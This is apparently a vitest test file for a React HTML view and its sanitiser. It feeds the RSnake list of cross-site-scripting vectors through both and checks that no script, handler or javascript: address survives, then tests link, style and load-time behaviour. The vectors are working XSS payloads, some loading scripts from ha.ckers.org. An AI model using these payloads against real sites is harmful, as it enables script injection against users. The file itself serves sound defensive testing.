/*
 * Feeds HTML to the view and to the bare sanitiser and inspects the DOM that comes out. A list of
 * script-bearing markup goes through both, and unsafeParts names whatever could still run; that
 * check is first tried on the raw markup, so that its empty answer means something later. A second
 * group covers ordinary content: what is kept, what is taken out of inline styles, and how the
 * styles prop is applied. The last group imports the module afresh to see what the view shows
 * until its sanitiser has loaded.
 */
import { render, waitFor } from "@testing-library/react";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { HtmlView, sanitizeHtml } from "./html_view";
import { takeIframeLoads } from "../test_support/console_guard";

// The sanitiser parses the markup it is given, and the test DOM reports the frame that parse would
// load; a frame of anything but the vector itself would be one the sanitiser let through.
function parserFrameLoadsOnly(vector: string): boolean {
  // An address must appear word for word in the vector. When no frame was reported the list is
  // empty and every() answers true, so vectors without frames pass.
  return takeIframeLoads().every((address) => vector.includes(address));
}

// From the RSnake list of cross-site-scripting vectors (SecLists, MIT licence); the lines that
// carry markup.
const vectors = [
  "<SCRIPT>alert('XSS');</SCRIPT>",
  "<SCRIPT SRC=http://ha.ckers.org/xss.js></SCRIPT>",
  "<IMG SRC=\"javascript:alert('XSS');\">",
  "<IMG SRC=javascript:alert('XSS')>",
  "<IMG SRC=JaVaScRiPt:alert('XSS')>",
  "<IMG SRC=javascript:alert(&quot;XSS&quot;)>",
  "<IMG SRC=`javascript:alert(\"RSnake says, 'XSS'\")`>",
  "<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>",
  "SRC=&#10<IMG 6;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>",
  "<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>",
  "<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>",
  "<IMG SRC=\"jav\tascript:alert('XSS');\">",
  "<IMG SRC=\"jav&#x09;ascript:alert('XSS');\">",
  "<IMG SRC=\"jav&#x0A;ascript:alert('XSS');\">",
  "<IMG SRC=\"jav&#x0D;ascript:alert('XSS');\">",
  "<IMG SRC=\" &#14;  javascript:alert('XSS');\">",
  '<SCRIPT/XSS SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
  "<SCRIPT SRC=http://ha.ckers.org/xss.js?<B>",
  "<IMG SRC=\"javascript:alert('XSS')\"",
  "<SCRIPT>a=/XSS/",
  '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">',
  "<BODY BACKGROUND=\"javascript:alert('XSS')\">",
  "<BODY ONLOAD=alert('XSS')>",
  "<IMG DYNSRC=\"javascript:alert('XSS')\">",
  "<IMG LOWSRC=\"javascript:alert('XSS')\">",
  "<BGSOUND SRC=\"javascript:alert('XSS');\">",
  "<BR SIZE=\"&{alert('XSS')}\">",
  '<LAYER SRC="http://ha.ckers.org/scriptlet.html"></LAYER>',
  '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">',
  '<LINK REL="stylesheet" HREF="http://ha.ckers.org/xss.css">',
  "<STYLE>@import'http://ha.ckers.org/xss.css';</STYLE>",
  '<META HTTP-EQUIV="Link" Content="<http://ha.ckers.org/xss.css>; REL=stylesheet">',
  '<STYLE>BODY{-moz-binding:url("http://ha.ckers.org/xssmoz.xml#xss")}</STYLE>',
  "<IMG SRC='vbscript:msgbox(\"XSS\")'>",
  '<IMG SRC="mocha:[code]">',
  '<IMG SRC="livescript:[code]">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html;base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
  '<META HTTP-EQUIV="Link" Content="<javascript:alert(\'XSS\')>; REL=stylesheet">',
  '<META HTTP-EQUIV="refresh" CONTENT="0; URL=http://;URL=javascript:alert(\'XSS\');">',
  "<IFRAME SRC=\"javascript:alert('XSS');\"></IFRAME>",
  "<FRAMESET><FRAME SRC=\"javascript:alert('XSS');\"></FRAMESET>",
  "<TABLE BACKGROUND=\"javascript:alert('XSS')\">",
  "<DIV STYLE=\"background-image: url(javascript:alert('XSS'))\">",
  "<DIV STYLE=\"background-image: url(&#1;javascript:alert('XSS'))\">",
  "<DIV STYLE=\"width: expression(alert('XSS'));\">",
  "<STYLE>@im\\port'\\ja\\vasc\\ript:alert(\"XSS\")';</STYLE>",
  "<IMG STYLE=\"xss:expr/*XSS*/ession(alert('XSS'))\">",
  "<XSS STYLE=\"xss:expression(alert('XSS'))\">",
  "<STYLE TYPE=\"text/javascript\">alert('XSS');</STYLE>",
  "<STYLE>.XSS{background-image:url(\"javascript:alert('XSS')\");}</STYLE><A CLASS=XSS></A>",
  '<STYLE type="text/css">BODY{background:url("javascript:alert(\'XSS\')")}</STYLE>',
  "<BASE HREF=\"javascript:alert('XSS');//\">",
  '<OBJECT TYPE="text/x-scriptlet" DATA="http://ha.ckers.org/scriptlet.html"></OBJECT>',
  "<OBJECT classid=clsid:ae24fdae-03c6-11d1-8b76-0080c744f389><param name=url value=javascript:alert('XSS')></OBJECT>",
  "<!--<value><![CDATA[<XML ID=I><X><C><![CDATA[<IMG SRC=\"javas<![CDATA[cript:alert('XSS');\">",
  '<XML SRC="http://ha.ckers.org/xsstest.xml" ID=I></XML>',
  '<SCRIPT SRC="http://ha.ckers.org/xss.jpg"></SCRIPT>',
  "<!--#exec cmd=\"/bin/echo '<SCRIPT SRC'\"--><!--#exec cmd=\"/bin/echo '=http://ha.ckers.org/xss.js></SCRIPT>'\"-->",
  '<META HTTP-EQUIV="Set-Cookie" Content="USERID=&lt;SCRIPT&gt;alert(\'XSS\')&lt;/SCRIPT&gt;">',
  '<HEAD><META HTTP-EQUIV="CONTENT-TYPE" CONTENT="text/html; charset=UTF-7"> </HEAD>+ADw-SCRIPT+AD4-alert(\'XSS\');+ADw-/SCRIPT+AD4-',
  '<SCRIPT a=">" SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
  '<SCRIPT a=">" \'\' SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
  '<SCRIPT "a=\'>\'" SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
  '<SCRIPT a=`>` SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
  '<SCRIPT>document.write("<SCRI");</SCRIPT>PT SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
];

/**
 * These count by their presence alone, whatever their attributes or content, so even a style
 * element with plain rules is reported.
 */
const dangerousTags = "script, iframe, frame, frameset, object, embed, applet, base, meta, link, style, form";
/**
 * Attributes that hold an address. One missing here is not examined for a script scheme, so a new
 * address attribute has to be added to be covered.
 */
const urlAttributes = ["href", "src", "action", "formaction", "data", "background", "dynsrc", "lowsrc", "xlink:href"];

/** Every way a vector could still run: handlers, script-bearing elements, script URLs. */
function unsafeParts(root: ParentNode): string[] {
  // Descriptions are gathered instead of a yes or no, so a failed comparison with [] prints what
  // was left. One element can add several entries. Only descendants of root are searched, never
  // root itself.
  const found: string[] = [];
  root.querySelectorAll(dangerousTags).forEach((el) => found.push(`<${el.tagName.toLowerCase()}>`));
  root.querySelectorAll("*").forEach((el) => {
    for (const attr of Array.from(el.attributes)) {
      // Matches by prefix, so any event handler is found without a list of event names.
      if (attr.name.toLowerCase().startsWith("on")) found.push(`${el.tagName} ${attr.name}`);
      // Browsers drop control characters and blanks inside a scheme, so compare without them.
      const value = Array.from(attr.value)
        .filter((c) => c.charCodeAt(0) > 0x20)
        .join("")
        .toLowerCase();
      // The scheme must open the value, so an ordinary address that merely contains such a word is
      // not reported. For example "jav", a tab, "ascript:alert('XSS');" loses the tab above,
      // becomes "javascript:alert('xss');" and matches.
      if (urlAttributes.includes(attr.name.toLowerCase()) && /^(javascript|vbscript|livescript|mocha):/.test(value)) {
        found.push(`${el.tagName} ${attr.name}=${attr.value}`);
      }
      // Not anchored, unlike the address check, because the declaration can stand anywhere in the
      // style. Blanks are already gone: "width: expression(alert('XSS'));" is tested as
      // "width:expression(alert('xss'));".
      if (attr.name === "style" && /expression\(|javascript:|-moz-binding/.test(value)) {
        found.push(`${el.tagName} style=${attr.value}`);
      }
    }
  });
  return found;
}

describe("HtmlView against the RSnake vectors", () => {
  // The vectors call alert, so a script that did run would be recorded here.
  const alert = vi.fn();
  beforeEach(() => {
    vi.stubGlobal("alert", alert);
    // happy-dom reports each refused stylesheet or frame address of a vector as an error.
    vi.spyOn(console, "error").mockImplementation(() => undefined);
  });
  afterEach(() => {
    vi.unstubAllGlobals();
    vi.restoreAllMocks();
    // The same mock serves every test of the group; without the reset, a call made by one vector
    // would fail the tests after it.
    alert.mockReset();
  });

  // Guards the tests below: if unsafeParts found nothing in anything, they would all pass without
  // proving a thing.
  it("the check finds the danger in the raw vectors", () => {
    const dangerous = vectors.filter((vector) => {
      // Scripts parsed into a template's content do not run, so the raw vector can be inspected as
      // a tree.
      const template = document.createElement("template");
      template.innerHTML = vector;
      return unsafeParts(template.content).length > 0;
    });
    // A threshold and not the full count, because some vectors hold nothing unsafeParts looks for:
    // the BR one carries its script in SIZE, which is not in urlAttributes.
    expect(dangerous.length).toBeGreaterThan(40);
  });

  it.each(vectors.map((v) => [v]))("renders %s without anything that runs script", (vector) => {
    const { getByTestId } = render(<HtmlView html={vector} testId="html" />);
    const root = getByTestId("html");
    expect(unsafeParts(root)).toEqual([]);
    // Fires any onload that survived, so the alert check below tests behaviour and not just
    // attributes. Only load is sent; other handlers are covered by unsafeParts alone.
    root.querySelectorAll("*").forEach((el) => el.dispatchEvent(new Event("load")));
    expect(alert).not.toHaveBeenCalled();
    expect(parserFrameLoadsOnly(vector)).toBe(true);
  });

  it.each(vectors.map((v) => [v]))("sanitizeHtml(%s) is safe to parse", (vector) => {
    const template = document.createElement("template");
    // The sanitiser answers text, and parsing text again can build a different tree from the one
    // it was written from. The check is therefore made on the tree of this second parse.
    template.innerHTML = sanitizeHtml(vector);
    expect(unsafeParts(template.content)).toEqual([]);
    expect(parserFrameLoadsOnly(vector)).toBe(true);
  });
});

describe("HtmlView", () => {
  it("keeps ordinary markup and makes links open safely", () => {
    const { getByTestId } = render(
      <HtmlView html={'<p>Hello <b>there</b></p><a href="https://kestrane.example/faq">FAQ</a>'} testId="html" />,
    );
    const root = getByTestId("html");
    expect(root.querySelector("b")?.textContent).toBe("there");
    const link = root.querySelector("a")!;
    expect(link.getAttribute("href")).toBe("https://kestrane.example/faq");
    // The input link has neither target nor rel; both are added. A new tab opened this way gets no
    // window.opener and no referrer.
    expect(link.getAttribute("target")).toBe("_blank");
    expect(link.getAttribute("rel")).toBe("noopener noreferrer");
  });

  it("keeps a picture but drops its script address and handler", () => {
    const { getByTestId } = render(
      <HtmlView html={`<img src="javascript:alert(1)" alt="bus" onload="alert(2)">`} testId="html" />,
    );
    const img = getByTestId("html").querySelector("img")!;
    expect(img.getAttribute("alt")).toBe("bus");
    // The attribute must be gone, not just emptied, while the element and its alt text stay.
    expect(img.hasAttribute("src")).toBe(false);
    expect(img.hasAttribute("onload")).toBe(false);
  });

  // The styles object is keyed by selector, with React-style property names and values.
  it("applies styles per selector beneath the element's own inline style", () => {
    const { getByTestId } = render(
      <HtmlView
        html={'<p>one</p><p style="color: red">two</p><h1>title</h1>'}
        styles={{ body: { margin: 0 }, p: { fontSize: 14, lineHeight: 1.5, color: "black" }, h1: { fontWeight: 700 } }}
        testId="html"
      />,
    );
    const root = getByTestId("html");
    const [one, two] = Array.from(root.querySelectorAll("p"));
    // A bare number becomes pixels for a length, 14 giving "14px", but stays as it is for a
    // unitless property such as lineHeight, 1.5 giving "1.5".
    expect(one.style.fontSize).toBe("14px");
    expect(one.style.lineHeight).toBe("1.5");
    expect(one.style.color).toBe("black");
    // The second paragraph matches the p selector too, yet its own red wins over the black from
    // styles.
    expect(two.style.color).toBe("red");
    expect(root.querySelector("h1")!.style.fontWeight).toBe("700");
    // The body key lands on the view's own box. Zero may be written with or without its unit, so
    // both forms are accepted.
    expect(root.style.margin).toMatch(/^0(px)?$/);
  });

  it("replaces content and styles when the HTML changes", () => {
    const { getByTestId, rerender } = render(
      <HtmlView html="<p>old</p>" styles={{ p: { color: "blue" } }} testId="html" />,
    );
    rerender(
      <HtmlView html="<p>new</p><img src=x onerror=alert(1)>" styles={{ p: { color: "green" } }} testId="html" />,
    );
    const root = getByTestId("html");
    // An exact match, so it also shows that the old paragraph is gone and not merely followed by
    // the new one.
    expect(root.textContent).toBe("new");
    // "x" is an ordinary relative address and stays; only the onerror beside it is dropped, which
    // the last check confirms.
    expect(root.querySelector("img")?.getAttribute("src")).toBe("x");
    expect(root.querySelector("p")!.style.color).toBe("green");
    expect(unsafeParts(root)).toEqual([]);
  });

  // A fixed element is placed against the window, so the first row would cover the whole app. The
  // var() and attr() rows hide the keyword: the browser fills the value in only when it computes
  // the style, so the position declaration itself need not say "fixed" or "sticky". In the escaped
  // row, \61 is CSS for the letter a, which makes the name var.
  it.each([
    ["fixed", '<div style="position: fixed; inset: 0; z-index: 99999; background: red">cover</div>'],
    ["sticky", '<p style="position:STICKY;top:0">stuck</p>'],
    ["a custom property's", '<div style="--p: fixed; position: var(--p); z-index: 99999">cover</div>'],
    ["a var() fallback's", '<div style="position: var(--none, fixed); top: 0">cover</div>'],
    ["an escaped var()'s", '<div style="--p: sticky; position: v\\61r(--p); top: 0">cover</div>'],
    ["an attr()'s", '<div data-p="fixed" style="position: attr(data-p type(<custom-ident>)); top: 0">cover</div>'],
  ])("keeps %s positioning from taking content out of its box", (_kind, html) => {
    const { getByTestId } = render(<HtmlView html={html} testId="html" />);
    const element = getByTestId("html").firstElementChild as HTMLElement;
    // Empty could also mean that the test DOM did not understand the value, so the next check
    // searches the sanitised text itself for any trace.
    expect(element.style.position).toBe("");
    expect(sanitizeHtml(html)).not.toMatch(/position|--|var\(|v\\61r|attr\(/i);
    // The rest of the element's style stays.
    expect(element.getAttribute("style")).toMatch(/(z-index|top)/);
  });

  it("drops custom properties and what uses them, and keeps the rest of the style", () => {
    // The declarations are chosen to trip a naive split: commas inside rgb(), and a semicolon
    // inside the quoted picture name. The margin has a usable fallback of 4px but still refers to
    // a custom property.
    const html =
      '<p style="--tw-ring: 2px; color: rgb(200, 0, 0); margin: var(--gap, 4px); font-weight: 700; ' +
      "background-image: url('a;b.png')\">Notice</p>";
    const { getByTestId } = render(<HtmlView html={html} testId="html" />);
    const style = getByTestId("html").querySelector("p")!.getAttribute("style") ?? "";
    expect(style).not.toMatch(/--|var\(/);
    expect(style).toMatch(/color: rgb\(200, 0, 0\)/);
    expect(style).toMatch(/font-weight: 700/);
    // The semicolon belongs to the file name; cutting the style at every semicolon would break the
    // address in two.
    expect(style).toContain("a;b.png");
  });

  it("ignores a selector that is not valid CSS", () => {
    // "p[" makes a selector query throw. It stands before p in the object, so the blue paragraph
    // shows that one bad key does not stop the keys after it.
    const { getByTestId } = render(
      <HtmlView html="<p>x</p>" styles={{ "p[": { color: "red" }, p: { color: "blue" } }} testId="html" />,
    );
    expect(getByTestId("html").querySelector("p")!.style.color).toBe("blue");
  });
});

describe("HtmlView before the sanitiser has loaded", () => {
  afterEach(() => vi.resetModules());

  // Each row gives the HTML, the text right after the first render and the text once the sanitiser
  // is there. Markup is held back as empty text, so neither raw tags nor a literal "&amp;" flash
  // up first.
  it.each([
    ["plain text, shown at once", "07:30 · 8 hrs", "07:30 · 8 hrs", "07:30 · 8 hrs"],
    ["a tag, held back", "<b>Express</b>", "", "Express"],
    ["an entity, held back", "A &amp; B", "", "A & B"],
  ])("%s", async (_kind, html, atOnce, loaded) => {
    // The HtmlView imported at the top may have its sanitiser already from earlier tests. Clearing
    // the module cache makes the import below build a new copy that starts without it.
    vi.resetModules();
    const fresh = await import("./html_view");
    const { getByTestId } = render(<fresh.HtmlView html={html} testId="html" />);
    // Read straight after the render with nothing awaited between, so this is the first text
    // shown.
    expect(getByTestId("html").textContent).toBe(atOnce);
    // Retries until the text matches, since the moment the sanitiser arrives is not known. The
    // plain row already matches, so for it this passes at once.
    await waitFor(() => expect(getByTestId("html").textContent).toBe(loaded));
  });
});
